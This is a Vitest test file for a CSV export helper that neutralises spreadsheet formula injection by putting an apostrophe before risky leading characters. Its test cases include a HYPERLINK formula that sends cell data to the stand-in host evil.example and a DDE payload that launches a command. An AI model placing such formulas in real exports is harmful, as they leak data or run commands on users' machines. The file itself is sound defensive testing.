// A cell that a spreadsheet would run as a formula is written as text.
import { describe, expect, it } from 'vitest';
import { csvCell } from '../src/exports/csv-cell';

describe('CSV cells against formula injection', () => {
  // The first character decides, and an apostrophe goes in front of the otherwise unchanged value.
  // A leading minus counts unless the whole cell is a number.
  it.each([
    ['=HYPERLINK("http://evil.example?"&A1,"click")', `'=HYPERLINK("http://evil.example?"&A1,"click")`],
    ['+cmd|" /C calc"!A0', `'+cmd|" /C calc"!A0`],
    ['-2+3', `'-2+3`],
    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
    ['\t=1+1', `'\t=1+1`],
    ['\r=1+1', `'\r=1+1`],
    ['-', `'-`],
  ])('%j is escaped', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });

  // Negative numbers such as -12 stay numbers for the spreadsheet, and an equals sign further in
  // is harmless. Null and undefined become empty cells.
  it.each([
    ['a remark = fine', 'a remark = fine'],
    ['-12', '-12'],
    ['-3.5', '-3.5'],
    ['42', '42'],
    ['', ''],
    [null, ''],
    [undefined, ''],
    [7, '7'],
  ])('%j stays %j', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });
});
